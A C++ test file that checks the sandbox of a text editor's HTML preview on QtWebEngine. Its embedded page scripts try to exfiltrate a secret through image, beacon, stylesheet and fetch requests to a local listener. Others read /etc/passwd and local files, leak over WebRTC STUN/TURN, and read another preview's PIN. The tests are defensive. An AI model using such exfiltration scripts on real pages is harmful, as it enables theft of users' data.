// The preview page on the real web engine, linked into a program of its own, on a virtual X display
// with OpenGL in software as a desktop draws it: the page beside its document in one window, where
// the editor loses the focus while the engine joins the window; a page's close() only shows the alert, F5 and
// the context menu do nothing; a page reads no local file and no other previewed document, sends no
// data of its own to another host and nothing from a peer connection; its scripts run as written; and
// a script that keeps raising alerts is silenced.
#include "tests/mainwindow/MainWindowFixture.h"
#include "tests/support/EventPump.h"
#include "tests/support/LeakCheck.h"
#include "tests/support/ModalAnswerer.h"
#include "tests/support/TestHome.h"
#include "tests/support/XvfbServer.h"

#include "engine/EditorStrings.h"
#include "engine/EngineStartup.h"
#include "editor/MorvaEditorSP.h"
#include "tools/PreviewSource.h"
#include "tools/PreviewWebEngine.h"
#include "mainwindow/TBXMorvaPreviewPanel.h"
#include "mainwindow/TabSets.h"

#include <QApplication>
#include <QBoxLayout>
#include <QCheckBox>
#include <QContextMenuEvent>
#include <QCursor>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QImage>
#include <QKeyEvent>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QNetworkDatagram>
#include <QUdpSocket>
#include <QWebEngineUrlRequestInfo>
#include <QWebEngineView>
#include <gtest/gtest.h>

#include <memory>
#include <optional>

#include <unistd.h>

namespace {

// The engine's first start in software takes a while on a loaded machine.
constexpr int kEngineWaitMs = 20000;

// A host on this machine that answers every request with "not found" and keeps each request line.
class TListeningHost {
public:
    TListeningHost() {
        Ready = Server.listen(QHostAddress::LocalHost);
        QObject::connect(&Server, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* Peer = Server.nextPendingConnection()) {
                ++Connections;
                QObject::connect(Peer, &QTcpSocket::readyRead, [this, Peer] {
                    Requests << QString::fromLatin1(Peer->readLine()).trimmed();
                    Peer->write("HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n");
                    Peer->disconnectFromHost();
                });
            }
        });
    }
    QByteArray Address() const { return "http://127.0.0.1:" + QByteArray::number(Server.serverPort()); }

    quint16 Port() const { return Server.serverPort(); }

    bool Ready = false;
    int Connections = 0;
    QStringList Requests;

private:
    QTcpServer Server;
};

// A window with a document and, beside it, a page previewing the document on the engine. The
// document has the focus when the page makes its browser.
class PreviewEngineTest : public testing::Test {
protected:
    void SetUp() override {
        InitializeEngine();
        InstallPreviewEngine([](QString&) { return &kWebPreviewEngine; });
        Editor = new TMorvaEditorSP(&Window);
        Editor->FFileName = Folder.path() + QStringLiteral("/page.html");
        Page = new TTBXMorvaPreviewPanel(&Window);
        auto* Row = new QHBoxLayout(&Window);
        Row->addWidget(Editor, 1);
        Row->addWidget(Page, 1);
        Window.resize(1000, 500);
        Window.show();
        Window.activateWindow();
        Editor->setFocus();
        ASSERT_TRUE(PumpUntil([&] { return Editor->hasFocus(); }, 5000));
        Page->CreateContents();
        Web = qobject_cast<TWebPreviewBrowser*>(Page->Browser());
        ASSERT_TRUE(Web) << "the engine's browser was not made: " << PreviewEngineRefusal().toStdString();
        QObject::connect(Web->WebPage(), &QWebEnginePage::loadStarted, [this] { ++Started; });
        QObject::connect(Web->WebPage(), &QWebEnginePage::loadFinished, [this](bool) {
            if (Web->WebPage()->url().scheme() == QStringLiteral("quillet-preview"))
                ++Finished;
        });
    }

    // Shows the text and waits until the engine completed it.
    void Preview(const QByteArray& Text) {
        Editor->Lines()->SetText(Text.toStdString());
        Refresh();
    }

    // Shows the document's current text again and waits until the engine completed it.
    void Refresh() {
        const int Before = Finished;
        UpdateHTMLPreview(Page, Editor, false);
        ASSERT_TRUE(PumpUntil([&] { return Finished > Before; }, kEngineWaitMs));
    }

    QVariant Evaluate(const QString& Script) {
        QVariant Answer;
        bool Done = false;
        Web->WebPage()->runJavaScript(Script, [&](const QVariant& Result) {
            Answer = Result;
            Done = true;
        });
        PumpUntil([&] { return Done; }, kEngineWaitMs);
        return Answer;
    }

    // Waits until the page's scripts put their answer into the title ("done:..."), and gives it.
    QString AwaitAnswer() {
        PumpUntil([&] { return Web->WebPage()->title().startsWith(QStringLiteral("done:")); }, 10000);
        return Web->WebPage()->title().mid(5);
    }

    QTemporaryDir Folder;
    QWidget Window;
    TMorvaEditorSP* Editor = nullptr;
    TTBXMorvaPreviewPanel* Page = nullptr;
    TWebPreviewBrowser* Web = nullptr;
    int Started = 0;
    int Finished = 0; // sources completed
};

TEST_F(PreviewEngineTest, TheDocumentIsEditedBesideItsPageAndThePageCloses) {
    Preview("<html><body><p id=x>\x93\xFA\x96\x7B\x8C\xEA</p></body></html>");
    EXPECT_EQ(Evaluate(QStringLiteral("document.getElementById('x').textContent.trim()")).toString(), QStringLiteral("日本語"));
    // The window is made anew as the engine joins it: without a window manager it is activated again.
    for (int Turn = 0; Turn < 3; ++Turn) {
        Window.activateWindow();
        Page->FocusPanel();
        ASSERT_TRUE(PumpUntil([&] { return Web->View()->isAncestorOf(QApplication::focusWidget()); }, 5000));
        EXPECT_FALSE(Editor->CaretVisible());
        Editor->setFocus();
        ASSERT_TRUE(PumpUntil([&] { return Editor->hasFocus(); }, 5000));
        EXPECT_TRUE(Editor->CaretVisible());
        Editor->SetSelText("<p class=t>" + std::to_string(Turn) + "</p>");
        Refresh();
        EXPECT_EQ(Evaluate(QStringLiteral("document.querySelectorAll('p.t').length")).toInt(), Turn + 1);
    }
    delete Page;
    PumpFor(300);
    EXPECT_TRUE(Window.isVisible());
    EXPECT_TRUE(Editor->hasFocus());
}

TEST_F(PreviewEngineTest, ClosingThePageOnlyShowsTheAlertInTheMessageBox) {
    Preview("<html><body><p id=x>\x93\xFA\x96\x7B\x8C\xEA</p></body></html>");
    EXPECT_EQ(Evaluate(QStringLiteral("document.getElementById('x').textContent.trim()")).toString(), QStringLiteral("日本語"));
    ModalAnswerer Answers({mrOk});
    Evaluate(QStringLiteral("close(); 'asked'"));
    ASSERT_TRUE(PumpUntil([&] { return !Answers.Texts.empty(); }, 5000));
    EXPECT_TRUE(Answers.Texts[0].contains(QStringLiteral("JavaScriptのCloseメソッドが正常に実行されました。")))
        << Answers.Texts[0].toStdString();
    EXPECT_TRUE(Answers.Texts[0].contains(QStringLiteral("JavaScriptによるCloseはできません")));
    EXPECT_EQ(Web->WebPage()->url().scheme(), QStringLiteral("quillet-preview"));
    EXPECT_TRUE(Page->IsPreviewReady());
}

TEST_F(PreviewEngineTest, F5AndTheContextMenuDoNothing) {
    Preview("<p>still</p>");
    const int Before = Started;
    QWidget* Target = Web->View()->focusProxy() ? Web->View()->focusProxy() : Web->View();
    Target->setFocus();
    QKeyEvent Press(QEvent::KeyPress, Qt::Key_F5, Qt::NoModifier);
    QKeyEvent Release(QEvent::KeyRelease, Qt::Key_F5, Qt::NoModifier);
    QApplication::sendEvent(Target, &Press);
    QApplication::sendEvent(Target, &Release);
    QContextMenuEvent Menu(QContextMenuEvent::Mouse, QPoint(20, 20), Target->mapToGlobal(QPoint(20, 20)));
    QApplication::sendEvent(Target, &Menu);
    PumpFor(1500);
    EXPECT_EQ(Started, Before);
    EXPECT_EQ(QApplication::activePopupWidget(), nullptr);
    EXPECT_EQ(Web->View()->contextMenuPolicy(), Qt::NoContextMenu);
}

TEST_F(PreviewEngineTest, APageSendsNoScriptOrDataOfItsOwnToAnotherHost) {
    TListeningHost Host;
    ASSERT_TRUE(Host.Ready);
    const QByteArray Address = Host.Address();
    // The markup's picture may come once the user allows other hosts; the script, the data request,
    // every address a script makes up with the page's text in it, and every address the page lists
    // where nothing loads it (a comment, a template, a script, another attribute), which a script
    // could pick among to spell out data, never go out, as a picture, a style sheet or otherwise.
    QByteArray Listed;
    for (const char* Name : {"c0", "c1"})
        Listed += "<!-- <img src=\"" + Address + "/" + Name + "\"> -->";
    Listed += "<template><img src=\"" + Address + "/t0\"></template><p data-u=\"" + Address + "/a0\">" +
              "<script>var unused='<img src=\"" + Address + "/s0\">';</script>";
    Editor->Lines()->SetText(("<html><head><script src=\"" + Address + "/x.js\"></script></head><body><p id=s>secret</p>"
            "<img src=\"" + Address + "/p.png\">" + Listed +
            "<script>var d=document.getElementById('s').textContent;"
            "new Image().src='" + Address + "/i?'+d;"
            "['c1','t0','a0','s0'].forEach(function(n){new Image().src='" + Address + "/'+n;});"
            "var l=document.createElement('link');l.rel='stylesheet';l.href='" + Address + "/c?'+d;"
            "document.head.appendChild(l);"
            "navigator.sendBeacon('" + Address + "/b',d);"
            "fetch('" + Address + "/data?'+d).then(function(){document.title='done:sent';},"
            "function(){document.title='done:refused';});</script>"
            "</body></html>").toStdString());
    Refresh();
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("refused"));
    PumpFor(1500);
    const int Before = Finished;
    EXPECT_EQ(Host.Connections, 0) << "nothing goes out until the user allows it: " << Host.Requests.join(u',').toStdString();
    Page->RemoteLoadBox->click(); // reloads
    ASSERT_TRUE(PumpUntil([&] { return Finished > Before; }, kEngineWaitMs));
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("refused"));
    PumpUntil([&] { return Host.Requests.contains(QStringLiteral("GET /p.png HTTP/1.1")); }, 5000);
    PumpFor(1000);
    EXPECT_TRUE(Host.Requests.contains(QStringLiteral("GET /p.png HTTP/1.1"))) << Host.Requests.join(u',').toStdString();
    for (const QString& Request : Host.Requests)
        EXPECT_TRUE(Request.contains(QStringLiteral("/p.png"))) << Request.toStdString();
}

TEST_F(PreviewEngineTest, AScriptHoldingALessThanSignRuns) {
    Preview("<html><body><script>var k=3,s='a<b>c';if(k<=4&&s.length==5){document.title='done:ran';}</script></body></html>");
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("ran"));
}

TEST_F(PreviewEngineTest, APageReadsNoLocalFileAndShowsThePicturesOfItsFolder) {
    QImage Picture(4, 3, QImage::Format_RGB32);
    Picture.fill(Qt::red);
    ASSERT_TRUE(Picture.save(Folder.filePath(QStringLiteral("pic.png"))));
    ASSERT_TRUE(QDir(Folder.path()).mkdir(QStringLiteral("sub")));
    ASSERT_TRUE(Picture.save(Folder.filePath(QStringLiteral("sub/deep.png"))));
    QFile Secret(Folder.filePath(QStringLiteral("secret.txt")));
    ASSERT_TRUE(Secret.open(QIODevice::WriteOnly) && Secret.write("secret") == 6);
    Secret.close();
    QTemporaryDir Outside;
    ASSERT_TRUE(Picture.save(Outside.filePath(QStringLiteral("out.png"))));
    const QByteArray Files = QUrl::fromLocalFile(Folder.path()).toEncoded();
    // Each way of reading a file answers "no" when it fails and the file's text when it succeeds.
    Preview("<html><body><img id=a src=\"pic.png\"><img id=b src=\"sub/deep.png\">"
            "<img id=c src=\"" + QUrl::fromLocalFile(Outside.filePath(QStringLiteral("out.png"))).toEncoded() + "\">"
            "<iframe id=f src=\"secret.txt\"></iframe><script>"
            "function byFetch(u){return fetch(u).then(function(r){return r.text();},function(){return 'no';});}"
            "function byXhr(u){return new Promise(function(done){var x=new XMLHttpRequest();"
            "x.onload=function(){done(x.responseText);};x.onerror=function(){done('no');};"
            "try{x.open('GET',u);x.send();}catch(e){done('no');}});}"
            "function frameText(){try{var d=document.getElementById('f').contentDocument;"
            "return d&&d.body&&d.body.textContent.indexOf('secret')>=0?'read':'no';}catch(e){return 'no';}}"
            "window.onload=function(){Promise.all([byFetch('file:///etc/passwd'),byXhr('file:///etc/passwd'),"
            "byFetch('" + Files + "/secret.txt'),byXhr('" + Files + "/secret.txt'),byFetch('" + Files + "/')])"
            ".then(function(r){var i=function(n){return document.getElementById(n).naturalWidth;};"
            "document.title='done:'+r.map(function(t){return t.length>12?'read':t;}).join(',')+','+frameText()+"
            "','+i('a')+','+i('b')+','+i('c');});};"
            "</script></body></html>");
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("no,no,no,no,no,no,4,4,0"));
}

TEST_F(PreviewEngineTest, APeerConnectionSendsNothingWhicheverFrameMakesIt) {
    TListeningHost Relay; // a relay over TCP
    ASSERT_TRUE(Relay.Ready);
    QUdpSocket Stun;
    ASSERT_TRUE(Stun.bind(QHostAddress::LocalHost, 0));
    int Packets = 0;
    QObject::connect(&Stun, &QUdpSocket::readyRead, [&] {
        while (Stun.hasPendingDatagrams()) {
            Stun.receiveDatagram();
            ++Packets;
        }
    });
    const QByteArray Server = "127.0.0.1:" + QByteArray::number(Stun.localPort());
    const QByteArray TcpServer = "127.0.0.1:" + QByteArray::number(Relay.Port());
    // The page's document has no peer connection; frames it makes without a request still do, and
    // try too, over UDP and over TCP.
    const QByteArray Connect = "function connect(w){try{var c=new w.RTCPeerConnection({iceServers:[{urls:'stun:" + Server +
                               "'},{urls:'turn:" + Server + "',username:'u',credential:'c'},"
                               "{urls:'turn:" + TcpServer + "?transport=tcp',username:'u',credential:'c'}]});"
                               "c.createDataChannel('d');c.createOffer().then(function(o){c.setLocalDescription(o);});"
                               "return 'made';}catch(e){return 'none';}}";
    Preview("<html><body><iframe id=s srcdoc=\"<p>s</p>\"></iframe><script>" + Connect +
            "window.onload=function(){var f=document.createElement('iframe');document.body.appendChild(f);"
            "document.title='done:'+[connect(window),connect(f.contentWindow),"
            "connect(document.getElementById('s').contentWindow)].join(',');};</script></body></html>");
    // A frame that the page made itself has one.
    const QString Made = AwaitAnswer();
    EXPECT_TRUE(Made.startsWith(QStringLiteral("none,")) && Made.contains(QStringLiteral("made"))) << Made.toStdString();
    PumpFor(3000);
    EXPECT_EQ(Packets, 0);
    EXPECT_EQ(Relay.Connections, 0);
}

TEST_F(PreviewEngineTest, AScriptRaisingAlertsWithoutEndIsSilencedAndItsPageCloses) {
    ModalAnswerer Answers({});
    Preview("<html><body><script>setTimeout(function(){for(;;)alert('again');},200);</script></body></html>");
    PumpFor(2000);
    EXPECT_EQ(Answers.Texts.size(), 3u);
    for (const QString& Text : Answers.Texts)
        EXPECT_TRUE(Text.contains(QStringLiteral("again"))) << Text.toStdString();
    QElapsedTimer Closing;
    Closing.start();
    delete Page;
    PumpFor(100);
    EXPECT_LT(Closing.elapsed(), 1000);
    EXPECT_EQ(Answers.Texts.size(), 3u);
    EXPECT_TRUE(Window.isVisible());
}

// The main window with its two tab sets, each with a preview page on the engine, and its hint router
// watching every event, the engine's own included.
class PreviewInTheWindow : public MainWindowTest {
protected:
    void SetUp() override {
        MainWindowTest::SetUp();
        InitializeEngine();
        InstallPreviewEngine([](QString&) { return &kWebPreviewEngine; });
    }

    TMorvaEditorSP* Open(const char* Name, const QByteArray& Text) {
        TMorvaEditorSP* Editor = Form->NewEditor(WriteTestFile(Dir, Name, Text));
        EXPECT_TRUE(PumpUntil([&] { return Editor && !Editor->FLoading; }));
        return Editor;
    }
};

TEST_F(PreviewInTheWindow, ThePreviewsOfTwoTabSetsReadNothingOfEachOther) {
    TListeningHost Host;
    ASSERT_TRUE(Host.Ready);
    MakeForm();
    ShowAndSettle(*Form);
    TMorvaEditorSP* Attacker = Open("attacker.html", "<p>attacker</p>");
    TMorvaEditorSP* Private = Open("private.html", "<html><body><p>PIN=4711 salary=99000</p></body></html>");
    ASSERT_TRUE(Attacker && Private);
    Form->SeparateTabSets(true);
    ASSERT_TRUE(Form->FTabSets->HasSecondTabSet());
    const TTabItem Item = Form->FTabSets->GetEditorTabItem(Private);
    ASSERT_TRUE(Item);
    Item.TabSet->setCurrentIndex(Item.Index);
    Private->setFocus();
    ASSERT_TRUE(PumpUntil([&] { return Form->GetActiveEditor() == Private; }));
    Form->FTabSets->TogglePreviewPage(); // both sets preview the private page
    const auto Pages = Form->findChildren<TTBXMorvaPreviewPanel*>();
    ASSERT_EQ(Pages.size(), 2);
    const auto WebOf = [](TTBXMorvaPreviewPanel* Page) { return qobject_cast<TWebPreviewBrowser*>(Page->Browser()); };
    ASSERT_TRUE(WebOf(Pages[0]) && WebOf(Pages[1]));
    // Whether the page comes to show the text.
    const auto Shows = [&](TTBXMorvaPreviewPanel* Page, const char* Text) {
        QElapsedTimer Waited;
        Waited.start();
        for (; Waited.elapsed() < kEngineWaitMs; PumpFor(100)) {
            const auto Shown = std::make_shared<std::optional<QString>>(); // outlives a late answer
            WebOf(Page)->WebPage()->toPlainText([Shown](const QString& Answer) { *Shown = Answer; });
            PumpUntil([&] { return Shown->has_value(); }, 2000);
            if (Shown->value_or(QString()).contains(QLatin1String(Text)))
                return true;
        }
        return false;
    };
    ASSERT_TRUE(Shows(Pages[0], "PIN=4711") && Shows(Pages[1], "PIN=4711"));

    // The first set's preview turns to the attacker's page, whose script knows the other preview's
    // address and tries it in a frame and by fetch, and would send what it read to the listener.
    TTBXMorvaPreviewPanel* Left = Form->FTabSets->GetPanelTabItem(Pages[0]).TabSet == Form->FFirstTab ? Pages[0] : Pages[1];
    TTBXMorvaPreviewPanel* Right = Left == Pages[0] ? Pages[1] : Pages[0];
    const QByteArray Target = WebOf(Right)->WebPage()->url().toEncoded();
    Attacker->Lines()->SetText(("<html><body><iframe id=f src=\"" + Target + "\"></iframe><script>"
            "function framed(){try{var d=document.getElementById('f').contentDocument;"
            "return d&&d.body?d.body.textContent:'';}catch(e){return '';}}"
            "window.onload=function(){fetch('" + Target + "').then(function(r){return r.text();},function(){return '';})"
            ".then(function(t){var f=framed();new Image().src='" + Host.Address() + "/?'+encodeURIComponent(t+f);"
            "document.title='done:'+(t.indexOf('PIN')>=0?'read':'no')+','+(f.indexOf('PIN')>=0?'read':'no');});};"
            "</script></body></html>").toStdString());
    Left->SetDocumentList({Private, Attacker});
    Left->DocumentListBox->activated(1);
    TWebPreviewPage* Page = WebOf(Left)->WebPage();
    ASSERT_TRUE(PumpUntil([&] { return Page->title().startsWith(QStringLiteral("done:")); }, kEngineWaitMs));
    EXPECT_EQ(Page->title(), QStringLiteral("done:no,no"));
    // The mouse goes over the page, as the user reads it: the engine delivers it as hover events.
    QWidget* View = WebOf(Left)->View();
    for (int Step = 0; Step < 20; ++Step) {
        QCursor::setPos(View->mapToGlobal(QPoint(10 + Step * 15, 10 + Step * 10)));
        PumpFor(50);
    }
    PumpFor(500);
    EXPECT_EQ(Host.Connections, 0) << Host.Requests.join(u',').toStdString();
    EXPECT_TRUE(Shows(Right, "PIN=4711"));
}

TEST(PreviewRequests, OnlyShownThingsOfTheFolderAndTheMarkupsAddressesComeIn) {
    const TPreviewReach Reach{QStringLiteral("s1"), QStringLiteral("/w/doc"),
                              MarkupAddresses(QStringLiteral("<img src=\"http://h/p.png\"><link rel=stylesheet href='https://h/s.css'>"
                                                             "<video src=https://h/v.mp4></video>"
                                                             "<script>x='http://h/hidden.png'</script>"))};
    const struct {
        const char* Url;
        QWebEngineUrlRequestInfo::ResourceType Type;
        bool Allowed;
    } Cases[] = {
        {"http://h/p.png", QWebEngineUrlRequestInfo::ResourceTypeImage, true},
        {"http://h/p.png#part", QWebEngineUrlRequestInfo::ResourceTypeImage, true},
        {"http://h/p.png?secret", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"http://h/other.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"http://h/hidden.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"https://h/s.css", QWebEngineUrlRequestInfo::ResourceTypeStylesheet, true},
        {"https://h/v.mp4", QWebEngineUrlRequestInfo::ResourceTypeMedia, true},
        {"https://h/v.mp4", QWebEngineUrlRequestInfo::ResourceTypeScript, false},
        {"http://h/p.png", QWebEngineUrlRequestInfo::ResourceTypeXhr, false},
        {"http://h/p.png", QWebEngineUrlRequestInfo::ResourceTypeMainFrame, false},
        {"http://h/p.png", QWebEngineUrlRequestInfo::ResourceTypePing, false},
        {"file:///w/doc/a.png", QWebEngineUrlRequestInfo::ResourceTypeImage, true},
        {"file:///w/doc/sub/a.css", QWebEngineUrlRequestInfo::ResourceTypeStylesheet, true},
        {"file:///w/doc/a.js", QWebEngineUrlRequestInfo::ResourceTypeScript, false},
        {"file:///w/doc/a.txt", QWebEngineUrlRequestInfo::ResourceTypeXhr, false},
        {"file:///w/doc/b.html", QWebEngineUrlRequestInfo::ResourceTypeSubFrame, false},
        {"file:///w/doc/b.html", QWebEngineUrlRequestInfo::ResourceTypeMainFrame, false},
        {"file:///w/doc/../x.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"file:///w/docs/a.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"file:///etc/passwd", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
        {"quillet-preview://s1/", QWebEngineUrlRequestInfo::ResourceTypeMainFrame, true},
        {"quillet-preview://s1/", QWebEngineUrlRequestInfo::ResourceTypeSubFrame, true},
        {"quillet-preview://s2/", QWebEngineUrlRequestInfo::ResourceTypeSubFrame, false},
        {"quillet-preview://s2/", QWebEngineUrlRequestInfo::ResourceTypeXhr, false},
        {"data:text/plain,x", QWebEngineUrlRequestInfo::ResourceTypeXhr, true},
    };
    for (const auto& Case : Cases)
        EXPECT_EQ(PreviewRequestAllowed(QUrl(QString::fromLatin1(Case.Url)), Case.Type, Reach), Case.Allowed) << Case.Url;
    // An untitled document has no folder: no file comes in.
    EXPECT_FALSE(PreviewRequestAllowed(QUrl(QStringLiteral("file:///a.png")), QWebEngineUrlRequestInfo::ResourceTypeImage,
                                       TPreviewReach{}));
    EXPECT_EQ(PreviewCharset(0), QByteArray("Shift_JIS"));
    EXPECT_EQ(PreviewCharset(8), QByteArray("EUC-JP"));
    EXPECT_EQ(PreviewCharset(7), QByteArray("ISO-2022-JP"));
    EXPECT_EQ(PreviewCharset(3), QByteArray("UTF-16BE"));
}

} // namespace

int main(int argc, char** argv) {
    testing::InitGoogleTest(&argc, argv);
    // The page is drawn as on a desktop: on an X display of its own, with OpenGL in software.
    XvfbServer Display;
    if (!Display.Start()) {
        std::fprintf(stderr, "preview_engine_tests: the virtual X display (Xvfb) does not start\n");
        return 1;
    }
    Display.UseDisplay();
    // The engine refuses the superuser its sandbox: a test run as root turns it off for itself.
    if (geteuid() == 0)
        qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
    QTemporaryDir Home(QDir::tempPath() + QStringLiteral("/quillet-test-home-XXXXXX"));
    if (!Home.isValid())
        return 1;
    UseTestHome(Home.path());
    PreparePreviewEngine();
    QApplication App(argc, argv);
    const int Result = RUN_ALL_TESTS();
    CheckLeaksNow();
    return Result;
}
